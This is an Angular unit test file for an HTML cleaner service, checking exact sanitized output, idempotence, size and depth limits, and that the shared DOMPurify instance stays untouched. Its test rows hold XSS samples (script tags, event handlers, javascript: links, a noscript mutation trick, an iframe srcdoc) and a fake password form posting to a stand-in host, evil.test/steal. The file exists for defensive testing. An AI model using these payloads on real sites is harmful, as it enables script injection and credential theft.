/*
 * Feeds the cleaner hostile, outdated and malformed HTML and compares the result with an exact
 * expected text. Each cleaned result is also parsed again to look for anything outside a short
 * list of tags and classes, and cleaned a second time to show that it no longer changes. Further
 * cases check that harmless texts stay as they are, that texts too heavy to parse are refused
 * before parsing, and that the sanitizing library keeps its default behaviour for other users.
 */
import { TestBed } from '@angular/core/testing';
import { HEAVY_HTML_DEPTH, HEAVY_HTML_LENGTH, HtmlTooHeavyError } from './heavy-html';
import { HtmlCleanerService } from './html-cleaner.service';

/**
 * Written out here rather than imported, so that a change to the cleaner's own rules cannot
 * silently loosen the check.
 */
const KEPT_TAGS = new Set(['p', 'div', 'br', 'strong', 'b', 'em', 'i', 'u', 'ul', 'ol', 'li']);
const KEPT_CLASSES = new Set(['ta-left', 'ta-center', 'ta-right', 'ta-justify']);

// What may reach the page: the kept tags, and on them one alignment class at most.
function harmful(html: string): string[] {
  // A document made by DOMParser runs no scripts, so the output can be examined without setting
  // off what it might contain.
  const body = new DOMParser().parseFromString(html, 'text/html').body;
  return [...body.querySelectorAll('*')].flatMap((element) => {
    // A tag outside the list is reported by its name, and its attributes are reported too, so a
    // failure shows everything that got through. An empty list means that nothing was found.
    const faults = KEPT_TAGS.has(element.localName) ? [] : [element.localName];
    for (const attribute of [...element.attributes]) {
      // The whole attribute value is compared, so an alignment class next to another class, or two
      // alignment classes together, count as faults.
      if (attribute.name !== 'class' || !KEPT_CLASSES.has(attribute.value)) {
        faults.push(`${element.localName}[${attribute.name}="${attribute.value}"]`);
      }
    }
    return faults;
  });
}

describe('HtmlCleanerService', () => {
  let cleaner: HtmlCleanerService;

  beforeEach(() => {
    cleaner = TestBed.inject(HtmlCleanerService);
  });

  afterEach(() => {
    // The hostile samples set this global if their code runs, so checking it after each case
    // catches execution that the returned text would not show.
    expect((window as unknown as { pwned?: number }).pwned).toBeUndefined();
  });

  // Each row gives a name, the input and the exact output. Removed elements fall into two groups:
  // headings, table cells, links and buttons lose their tags but keep their text, while scripts,
  // styles, templates, svg and math vanish with their content. Alignment survives only as a class
  // on blocks and list items: a centred p becomes ta-center, but a centred b loses the alignment.
  it.each<[string, string, string]>([
    // Taking over the screen
    ['a style element', '<style>body, ion-content { display: none !important }</style><p>Texte</p>', '<p>Texte</p>'],
    ['a fixed full-screen block', '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Bloc</div>', '<div>Bloc</div>'],
    ['CSS in attributes', '<p style="background:url(https://evil.test/bg.png);color:red">Fond</p><u style="position:absolute">u</u>', '<p>Fond</p><u>u</u>'],
    ['ids and classes of the app', '<p id="main-content" class="group-header ion-page ta-center">Texte</p><b class="danger" name="x">b</b>', '<p class="ta-center">Texte</p><b>b</b>'],
    ['a link to a style sheet', '<link rel="stylesheet" href="https://evil.test/a.css"><p>a</p>', '<p>a</p>'],
    // Forms
    [
      'a password form posting elsewhere',
      '<form action="https://evil.test/steal" method="post"><p>Session expirée</p><input type="password" name="pw"><button type="submit">Se connecter</button></form>',
      '<p>Session expirée</p>Se connecter',
    ],
    ['fields outside a form', '<input autofocus onfocus="window.pwned = 1"><select><option>choix</option></select><textarea>note</textarea>', 'choixnote'],
    // Remote resources
    ['a remote picture', '<p>Vue<img src="https://evil.test/pixel.png" alt="x"></p>', '<p>Vue</p>'],
    ['a source set', '<picture><source srcset="https://evil.test/a.png"><img srcset="https://evil.test/b.png 2x"></picture>', ''],
    ['media and embeds', '<video poster="https://evil.test/p.png" src="https://evil.test/v.mp4"></video><audio src="https://evil.test/a.mp3"></audio><object data="https://evil.test/o"></object><embed src="https://evil.test/e">', ''],
    ['a base and a refresh', '<base href="https://evil.test/"><meta http-equiv="refresh" content="0;url=https://evil.test"><p>a</p>', '<p>a</p>'],
    ['svg', '<svg><image href="https://evil.test/x.png"></image><script>window.pwned = 1</script><text>t</text></svg>', ''],
    ['math', '<math><mi xlink:href="javascript:window.pwned = 1">x</mi></math>', ''],
    ['a frame', '<iframe src="https://evil.test" srcdoc="<script>parent.pwned = 1</script>"></iframe><p>a</p>', '<p>a</p>'],
    // Active content
    ['a script', '<script>window.pwned = 1</script><p>a</p>', '<p>a</p>'],
    ['event handlers', '<p onclick="window.pwned = 1" onmouseover="window.pwned = 2">Clic</p><b onpointerdown="window.pwned = 3">b</b>', '<p>Clic</p><b>b</b>'],
    ['links, script links included', '<a href="javascript:window.pwned = 1">lien</a> et <a href="https://evil.test" target="_blank">site</a>', 'lien et site'],
    ['a template', '<template><img src="x" onerror="window.pwned = 1"></template><p>a</p>', '<p>a</p>'],
    ['a noscript trick', '<noscript><p title="</noscript><img src=x onerror=window.pwned=1>">', '<p></p>'],
    // What the editor writes, and older texts
    ['character styles', '<p><strong>g</strong><b>b</b><em>e</em><i>i</i><u>u</u><s>s</s><sup>2</sup></p>', '<p><strong>g</strong><b>b</b><em>e</em><i>i</i><u>u</u>s2</p>'],
    ['nested lists', '<ul><li><p>a</p><ol><li>b<ul><li>c</li></ul></li></ol></li></ul>', '<ul><li><p>a</p><ol><li>b<ul><li>c</li></ul></li></ol></li></ul>'],
    ['a numbered list from 4', '<ol start="4" type="a" reversed><li>d</li></ol>', '<ol><li>d</li></ol>'],
    ['line breaks', '<p>a<br>b<br/></p>', '<p>a<br>b<br></p>'],
    ['other blocks as text', '<h1>Titre</h1><blockquote>cité</blockquote><table><tbody><tr><td>case</td></tr></tbody></table><span lang="en">s</span>', 'Titrecitécases'],
    ['escaped markup as text', '<p>&lt;script&gt;window.pwned = 1&lt;/script&gt; &amp;</p>', '<p>&lt;script&gt;window.pwned = 1&lt;/script&gt; &amp;</p>'],
    // Alignment
    ['centred', '<p style="text-align: center;">c</p>', '<p class="ta-center">c</p>'],
    ['right, on a block and an item', '<div style="text-align:right">d</div><ul><li style="TEXT-ALIGN: RIGHT">l</li></ul>', '<div class="ta-right">d</div><ul><li class="ta-right">l</li></ul>'],
    ['justified', '<p style="text-align: justify">j</p>', '<p class="ta-justify">j</p>'],
    ['left, inside a centred block', '<div style="text-align: center"><p style="text-align: left">l</p></div>', '<div class="ta-center"><p class="ta-left">l</p></div>'],
    ['alignment among other styles', '<p style="position: fixed; text-align: center; top: 0">c</p>', '<p class="ta-center">c</p>'],
    ['the old align attribute', '<p align="right">r</p>', '<p class="ta-right">r</p>'],
    ['an alignment that is not one of the four', '<p style="text-align: -webkit-center">c</p><p style="text-align: expression(alert(1))">e</p><p class="ta-evil">x</p>', '<p>c</p><p>e</p><p>x</p>'],
    ['alignment on inline text', '<span style="text-align: center">s</span><b style="text-align: center">b</b>', 's<b>b</b>'],
    // Malformed markup
    ['crossed tags', '<p><b>gras<i>mêlé</b> fin</i>', '<p><b>gras<i>mêlé</i></b><i> fin</i></p>'],
    ['unclosed tags', '<ul><li>a<li>b', '<ul><li>a</li><li>b</li></ul>'],
    ['broken tags', '<<script>script>window.pwned = 1<</script>/script><p <b>x</p>', '&lt;/script&gt;<p>x</p>'],
    ['comments and processing instructions', '<!-- <img src=x onerror=window.pwned=1> --><?xml version="1.0"?><p>a</p>', '<p>a</p>'],
  ])('%s', async (_case, dirty, expected) => {
    const clean = await cleaner.clean(dirty);
    // Compared as text, so the order of the elements, the closing of tags and the escaping count
    // as well.
    expect(clean).toBe(expected);
    expect(harmful(clean)).toEqual([]);
    // Saved texts may come back through the cleaner, so its output must be stable. A p styled as
    // centred first becomes a p with the class ta-center, and that class must then survive the
    // second pass.
    expect(await cleaner.clean(clean)).toBe(clean);
  });

  it('keeps the existing comments and values of the web service as they are', async () => {
    // Accents, typographic apostrophes, spaces and the escaped ampersand must come through
    // untouched, or merely showing a text would alter it.
    const samples = [
      '<p>1,20 m sous le terrain naturel, <strong>conforme</strong> à l’étude de sol.</p>',
      '<p>Raccordé au réseau communal.</p><ul><li>Regard R1 posé</li><li>Test d’écoulement : <em>satisfaisant</em></li></ul>',
      '<p>Chaîne posée ce matin, photo dans l’onglet Photos &amp; plans.</p>',
    ];
    for (const sample of samples) {
      expect(await cleaner.clean(sample)).toBe(sample);
    }
  });

  describe('texts too heavy to parse', () => {
    // The spies replace a method on the shared DOMParser prototype, which the harmful helper uses
    // too, so they must not outlive their case.
    afterEach(() => vi.restoreAllMocks());

    // The first text repeats a 24-character paragraph 2,732 times, which gives 65,568 characters,
    // just above 65,536. The second has only 2,832 characters, so its 257 levels are what gets it
    // refused. The third is over both limits.
    it.each<[string, string]>([
      ['a text above the length limit', '<p>Mur nord fissuré.</p>'.repeat(Math.ceil(HEAVY_HTML_LENGTH / 24) + 1)],
      ['blocks nested above the depth limit', '<div>'.repeat(HEAVY_HTML_DEPTH + 1) + 'texte' + '</div>'.repeat(HEAVY_HTML_DEPTH + 1)],
      ['blocks never closed', '<div>'.repeat(60_000) + '<p>texte</p>'],
    ])('refuses %s without parsing it', async (_case, html) => {
      const parse = vi.spyOn(DOMParser.prototype, 'parseFromString');
      // The error's class matters, not just the rejection: it is how a caller can tell a text that
      // is too heavy from another failure.
      await expect(cleaner.clean(html)).rejects.toBeInstanceOf(HtmlTooHeavyError);
      expect(parse).not.toHaveBeenCalled();
    });

    it('cleans a text at the limits as before', async () => {
      const parse = vi.spyOn(DOMParser.prototype, 'parseFromString');
      // One level is left for the b element, so the text reaches exactly 256 open elements, the
      // deepest nesting still accepted.
      const blocks = HEAVY_HTML_DEPTH - 1;
      const deep = '<div>'.repeat(blocks) + '<b>texte</b><script>window.pwned = 1</script>' + '</div>'.repeat(blocks);
      expect(await cleaner.clean(deep)).toBe('<div>'.repeat(blocks) + '<b>texte</b>' + '</div>'.repeat(blocks));
      // Shows that the cleaner does parse through the spied method; without this, the refusal
      // cases could pass while watching a method that is never used.
      expect(parse).toHaveBeenCalled();
    });
  });

  it('leaves the library shared by others without its hooks', async () => {
    // Cleaning comes first, so that any hook the cleaner installs is in place before the shared
    // library is tried.
    await cleaner.clean('<p style="text-align: center">c</p>');
    const shared = (await import('dompurify')).default;
    // By default the library keeps a style attribute. A hook left on the shared instance would
    // show up here as a changed or missing style.
    expect(shared.sanitize('<p style="text-align: center">c</p>')).toBe('<p style="text-align: center">c</p>');
  });
});
